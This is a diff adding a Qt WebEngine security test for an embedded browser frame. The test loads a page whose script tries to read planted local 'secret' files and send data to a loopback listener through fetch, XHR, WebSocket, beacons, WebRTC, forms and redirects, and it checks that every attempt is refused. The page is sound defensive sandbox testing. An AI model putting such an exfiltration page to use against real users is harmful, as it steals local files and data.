@@ -6,6 +6,9 @@
 
 #include <QApplication>
 #include <QEventLoop>
+#include <QHostAddress>
+#include <QTcpServer>
+#include <QTcpSocket>
 #include <QTimer>
 #include <QWebEnginePage>
 #include <QWebEngineView>
@@ -275,6 +278,155 @@ TEST_F(IEFrameTest, PicturesUnderDocumentRootAreShownAndNothingOutsideIt) {
   for (const char* refused :
        {"/../frame-outside.svg", "/%2e%2e/frame-outside.svg", "/TestData/images/missing.svg"})
     EXPECT_EQ(Run(QString("window.got['%1']").arg(refused)).toInt(), -1) << refused;
+}
+
+namespace {
+
+// A listener on loopback: what a page would send its findings to.
+class LoopbackListener {
+ public:
+  LoopbackListener() {
+    QObject::connect(&Server, &QTcpServer::newConnection, [this] {
+      while (QTcpSocket* socket = Server.nextPendingConnection()) {
+        ++Connections;
+        socket->abort();
+        socket->deleteLater();
+      }
+    });
+    EXPECT_TRUE(Server.listen(QHostAddress::LocalHost));
+  }
+  std::string Address() const { return "127.0.0.1:" + std::to_string(Server.serverPort()); }
+
+  QTcpServer Server;
+  int Connections = 0;
+};
+
+std::string Replaced(std::string text, const std::string& from, const std::string& to) {
+  for (auto at = text.find(from); at != std::string::npos; at = text.find(from, at + to.size()))
+    text.replace(at, from.size(), to);
+  return text;
+}
+
+// Every way a page's script or markup reaches a file or a host, each noting what it got.
+const char* const kReachOutPage = R"HTML(<html><head>
+<link rel="stylesheet" href="http://HOST/style.css"><link rel="prefetch" href="http://HOST/pre">
+<link rel="preconnect" href="http://HOST"><link rel="dns-prefetch" href="http://HOST">
+<link rel="preload" as="image" href="http://HOST/preload"><link rel="icon" href="http://HOST/icon">
+</head><body><iframe></iframe><div style="background-image:url('http://HOST/css')">x</div>
+<img src="http://HOST/img"><iframe src="http://HOST/frame"></iframe><iframe src="FILE"></iframe>
+<script>
+window.got = {};
+function note(k, v) { window.got[k] = v; }
+fetch('FILE').then(function (r) { return r.text(); })
+  .then(function (t) { note('fetch-file', t); }, function () { note('fetch-file', 'refused'); });
+fetch('http://HOST/fetch', {mode: 'no-cors'})
+  .then(function () { note('fetch-net', 'sent'); }, function () { note('fetch-net', 'refused'); });
+(function () {
+  var x = new XMLHttpRequest();
+  x.onload = function () { note('xhr-file', x.responseText); };
+  x.onerror = function () { note('xhr-file', 'refused'); };
+  try { x.open('GET', 'FILE'); x.send(); } catch (e) { note('xhr-file', 'refused'); }
+  var s = document.createElement('script');
+  s.onload = function () { note('script-file', 'ran'); };
+  s.onerror = function () { note('script-file', 'refused'); };
+  s.src = 'SCRIPT'; document.head.appendChild(s);
+  var i = new Image();
+  i.onload = function () { note('img-file', 'loaded'); };
+  i.onerror = function () { note('img-file', 'refused'); };
+  i.src = 'PICTURE';
+  try {
+    var w = new WebSocket('ws://HOST/');
+    w.onopen = function () { note('socket', 'open'); };
+    w.onerror = function () { note('socket', 'refused'); };
+  } catch (e) { note('socket', 'refused'); }
+  try { navigator.sendBeacon('http://HOST/beacon', 'x'); } catch (e) {}
+  try { new EventSource('http://HOST/events'); } catch (e) {}
+  // Peer connections gather candidates over sockets of their own; an inner frame is a window
+  // of its own.
+  var inner = document.createElement('iframe');
+  document.body.appendChild(inner);
+  var srcdoc = document.createElement('iframe');
+  srcdoc.srcdoc = '<p>x</p>';
+  document.body.appendChild(srcdoc);
+  [window, inner.contentWindow, window.frames[0], window.frames[3]].forEach(function (w) {
+    ['RTCPeerConnection', 'webkitRTCPeerConnection'].forEach(function (name) {
+      try {
+        var c = new w[name]({iceServers: [{urls: ['turn:HOST?transport=tcp', 'stun:HOST'],
+                                           username: 'u', credential: 'c'}]});
+        c.createDataChannel('d');
+        c.createOffer().then(function (o) { return c.setLocalDescription(o); });
+      } catch (e) {}
+    });
+  });
+  srcdoc.onload = function () {
+    try {
+      var c = new srcdoc.contentWindow.RTCPeerConnection({iceServers: [{urls:
+          'turn:HOST?transport=tcp', username: 'u', credential: 'c'}]});
+      c.createDataChannel('d');
+      c.createOffer().then(function (o) { return c.setLocalDescription(o); });
+    } catch (e) {}
+  };
+})();
+</script></body></html>)HTML";
+
+}  // namespace
+
+// A question text that tries to read local files and send them away gets nothing, whether the
+// window cancels the page's navigations, lets them through or has no hook at all.
+TEST_F(IEFrameTest, APageReachesNothingButWhatTheFrameServes) {
+  namespace fs = std::filesystem;
+  const fs::path secrets = fs::path(DocumentRootPath()).parent_path().parent_path();
+  std::ofstream(secrets / "frame-secret.txt") << "SECRET-TEXT";
+  std::ofstream(secrets / "frame-secret.js") << "window.leaked = 1;";
+  std::ofstream(secrets / "frame-secret.svg")
+      << "<svg xmlns='http://www.w3.org/2000/svg' width='7' height='5'/>";
+  LoopbackListener listener;
+  std::string page = Replaced(kReachOutPage, "HOST", listener.Address());
+  page = Replaced(page, "FILE", "file://" + (secrets / "frame-secret.txt").string());
+  page = Replaced(page, "SCRIPT", "file://" + (secrets / "frame-secret.js").string());
+  page = Replaced(page, "PICTURE", "file://" + (secrets / "frame-secret.svg").string());
+
+  enum class Hook { Cancels, LetsThrough, None };
+  for (Hook hook : {Hook::Cancels, Hook::LetsThrough, Hook::None}) {
+    Seen.clear();
+    Frame->OnBeforeNavigate = nullptr;
+    if (hook != Hook::None) {
+      Frame->OnBeforeNavigate = [this, hook](const std::string& url, const std::string& target,
+                                             const std::string& body, const std::string& headers) {
+        Seen.push_back({url, target, body, headers});
+        return hook == Hook::Cancels;
+      };
+    }
+    ASSERT_TRUE(Show(page));
+    ASSERT_TRUE(WaitFor([&] { return Run("Object.keys(window.got).length").toInt() == 6; }))
+        << Run("JSON.stringify(window.got)").toString().toStdString();
+    for (const char* key :
+         {"fetch-file", "fetch-net", "xhr-file", "script-file", "img-file", "socket"})
+      EXPECT_EQ(Run(QString("window.got['%1']").arg(key)).toString().toStdString(), "refused")
+          << key;
+    EXPECT_FALSE(Run("'leaked' in window").toBool());
+
+    // Then the page tries to leave: a link, a script, a form, a refresh.
+    const std::string away = "http://" + listener.Address() + "/?SECRET-TEXT";
+    const QString to = QString::fromStdString(away);
+    Run(QString("var a = document.createElement('a'); a.href = '%1'; document.body.appendChild(a);"
+                " a.click();")
+            .arg(to));
+    Run(QString("var f = document.createElement('form'); f.method = 'post'; f.action = '%1';"
+                " document.body.appendChild(f); f.submit();")
+            .arg(to));
+    Run(QString("var m = document.createElement('meta'); m.httpEquiv = 'refresh';"
+                " m.content = '0;url=%1'; document.head.appendChild(m);")
+            .arg(to));
+    Run(QString("location.href = '%1'").arg(to));
+    Run(QString("location.href = '%1'")
+            .arg(QString::fromStdString("file://" + (secrets / "frame-secret.txt").string())));
+    Idle(1500);
+    EXPECT_TRUE(Frame->WebBrowser->url().toString().startsWith(TIEFrame::FrameBaseURL))
+        << Frame->WebBrowser->url().toString().toStdString();
+    EXPECT_TRUE(Seen.empty()) << Seen.front().URL;
+    EXPECT_EQ(listener.Connections, 0);
+  }
 }
 
 // Chromium keeps process-lifetime allocations; they are not ours.
